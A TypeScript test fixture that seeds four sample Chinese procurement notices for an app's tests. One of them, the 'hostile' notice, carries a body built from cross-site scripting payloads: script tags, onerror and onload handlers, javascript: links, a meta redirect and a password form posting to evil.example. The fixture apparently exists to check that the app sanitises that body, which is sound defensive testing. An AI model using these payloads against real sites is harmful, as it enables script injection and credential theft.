import { announcementDocument, sourceOrigin, type StoredNotice } from './notice-details'
import { dayMs, hourMs, localDateTime } from './notice-basics'

/** Notices every seed holds, under keys the tests open them by. */
export const fixedNoticeKeys = {
  /** A tender with every block of the detail, its bid deadline 23 hours after the store was built. */
  tender: 'fixed-tender-notice',
  /** An award with three winners, one of them without a published amount. */
  award: 'fixed-award-notice',
  /** An announcement whose body tries to run script in the reader's app. */
  hostile: 'fixed-hostile-notice',
  /** A Hangzhou road-works tender of the last days, which the seeded client's first subscription plan lists. */
  roadWorks: 'fixed-road-works-notice',
} as const

/** The text the hostile body shows once it is made harmless. */
export const hostileBodyText = '本公告正文中的文字应当正常显示'

const hangzhou = { province: '浙江省', provinceCode: '330000', city: '杭州市', cityCode: '330100' }

function tender(now: number): StoredNotice {
  const publishedAt = now - 2 * dayMs - 3 * hourMs
  const projectName = '杭州市滨江区智慧社区综合服务中心建设工程'
  const title = `${projectName}招标公告`
  const tenderTime = localDateTime(now + 23 * hourMs)
  const sourceUrl = `${sourceOrigin}/notice/${fixedNoticeKeys.tender}.html`
  return {
    uniqKey: fixedNoticeKeys.tender,
    title,
    bidType: 1,
    ...hangzhou,
    money: 12_800_000,
    pubTime: localDateTime(publishedAt),
    publishedAt,
    industryId: 1,
    projectName,
    subtypeName: '公开招标',
    callerName: '杭州市滨江区住房和城乡建设局',
    callerContactPerson: [
      { name: '王工', phone: '13857100001' },
      { name: '李女士', phone: '' },
    ],
    agency: [
      { agencyName: '浙江华信招标代理有限公司', agencyContactPerson: [{ name: '陈经理', phone: '13957100002' }] },
      { agencyName: '浙江正衡工程项目管理有限公司', agencyContactPerson: [{ name: '周先生', phone: '13957100003' }, { name: '吴工', phone: '' }] },
    ],
    bidNo: 'ZJ-2025-FIXED-0001',
    bidIndustryNames: ['工程施工', '建筑建材'],
    tenderNames: [],
    tenderTime,
    signupTime: localDateTime(now + 12 * hourMs),
    winnerNames: [],
    winnerMoneys: [],
    wholeWinnerMoney: null,
    winnerInfoExt: {},
    views: 1288,
    body: {
      content: announcementDocument(title, [
        '<p>杭州市滨江区住房和城乡建设局就<abbr title="智慧社区综合服务中心">本项目</abbr>进行公开招标。</p>',
        `<p>投标截止时间：${tenderTime}。详见<a href="${sourceUrl}">原公告</a>。</p>`,
        `<iframe src="${sourceOrigin}/map?city=330100"><p>地图加载中</p><a href="${sourceOrigin}">地图</a></iframe>`,
        '<aside>附件：招标文件.pdf</aside>',
      ]),
      sourceUrl,
    },
  }
}

function award(now: number): StoredNotice {
  const publishedAt = now - 5 * dayMs
  const projectName = '宁波市鄞州区中小学校舍维修改造工程'
  const winners = ['宁波宏远建设集团有限公司', '浙江中天建筑工程有限公司', '宁波恒信市政工程有限公司']
  return {
    uniqKey: fixedNoticeKeys.award,
    title: `${projectName}中标公告`,
    bidType: 2,
    province: '浙江省',
    provinceCode: '330000',
    city: '宁波市',
    cityCode: '330200',
    money: null,
    pubTime: localDateTime(publishedAt),
    publishedAt,
    industryId: 3,
    projectName,
    subtypeName: '中标公告',
    callerName: '宁波市鄞州区教育局',
    callerContactPerson: [{ name: '赵工', phone: '13857400004' }],
    agency: [],
    bidNo: 'ZJ-2025-FIXED-0002',
    bidIndustryNames: ['修缮装修'],
    tenderNames: [...winners, '浙江华建装饰工程有限公司'],
    tenderTime: localDateTime(publishedAt - 10 * dayMs),
    signupTime: '',
    winnerNames: winners,
    winnerMoneys: [3_560_000, 2_100_000],
    wholeWinnerMoney: 5_660_000,
    winnerInfoExt: {
      [winners[0]]: { winnerMoney: 3_560_000, name: '孙经理', phone: '13857400005' },
      [winners[1]]: { winnerMoney: 2_100_000, name: '', phone: '13857400006' },
      [winners[2]]: { winnerMoney: null, name: '', phone: '' },
    },
    views: 356,
    body: { content: '<p>经评标委员会评审，确定中标人如下。</p>', sourceUrl: `${sourceOrigin}/notice/${fixedNoticeKeys.award}.html` },
  }
}

function hostile(now: number): StoredNotice {
  const publishedAt = now - 3 * dayMs
  const projectName = '杭州市西湖区道路照明设施维护项目'
  return {
    uniqKey: fixedNoticeKeys.hostile,
    title: `${projectName}变更公告`,
    bidType: 50,
    ...hangzhou,
    money: 860_000,
    pubTime: localDateTime(publishedAt),
    publishedAt,
    industryId: 15,
    projectName,
    subtypeName: '变更公告',
    callerName: '杭州市西湖区城市管理局',
    callerContactPerson: [],
    agency: [],
    bidNo: 'ZJ-2025-FIXED-0003',
    bidIndustryNames: ['维护维修'],
    tenderNames: [],
    tenderTime: '',
    signupTime: '',
    winnerNames: [],
    winnerMoneys: [],
    wholeWinnerMoney: null,
    winnerInfoExt: {},
    views: 42,
    body: {
      content: [
        '<html><head><meta http-equiv="refresh" content="0;url=https://evil.example"><style>body{display:none}</style></head><body>',
        `<p id="hostile-text">${hostileBodyText}</p>`,
        '<img src="/missing.png" onerror="window.__hostile=\'img\'">',
        '<script>window.__hostile="script"</script>',
        '<svg onload="window.__hostile=\'svg\'"><circle r="1"></circle></svg>',
        '<a href="javascript:window.__hostile=\'link\'">点击查看</a>',
        '<button formaction="javascript:window.__hostile=\'button\'" onclick="window.__hostile=\'click\'">按钮</button>',
        '<form action="https://evil.example"><input name="password"></form>',
        '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
        '</body></html>',
      ].join(''),
      sourceUrl: `${sourceOrigin}/notice/${fixedNoticeKeys.hostile}.html`,
    },
  }
}

function roadWorks(now: number): StoredNotice {
  const publishedAt = now - dayMs - 4 * hourMs
  const projectName = '杭州市拱墅区城北片区道路综合整治工程'
  const title = `${projectName}施工招标公告`
  return {
    uniqKey: fixedNoticeKeys.roadWorks,
    title,
    bidType: 1,
    ...hangzhou,
    money: 23_600_000,
    pubTime: localDateTime(publishedAt),
    publishedAt,
    industryId: 1,
    projectName,
    subtypeName: '公开招标',
    callerName: '杭州市拱墅区城市管理局',
    callerContactPerson: [{ name: '钱工', phone: '13857100007' }],
    agency: [{ agencyName: '浙江国泰招标有限公司', agencyContactPerson: [{ name: '郑经理', phone: '13957100008' }] }],
    bidNo: 'ZJ-2025-FIXED-0004',
    bidIndustryNames: ['工程施工'],
    tenderNames: [],
    tenderTime: localDateTime(now + 20 * dayMs),
    signupTime: localDateTime(now + 6 * dayMs),
    winnerNames: [],
    winnerMoneys: [],
    wholeWinnerMoney: null,
    winnerInfoExt: {},
    views: 356,
    body: {
      content: announcementDocument(title, ['<p>杭州市拱墅区城市管理局就城北片区道路综合整治工程施工进行公开招标，欢迎符合条件的投标人参加。</p>']),
      sourceUrl: `${sourceOrigin}/notice/${fixedNoticeKeys.roadWorks}.html`,
    },
  }
}

export const fixedNotices: ReadonlyArray<(now: number) => StoredNotice> = [tender, award, hostile, roadWorks]
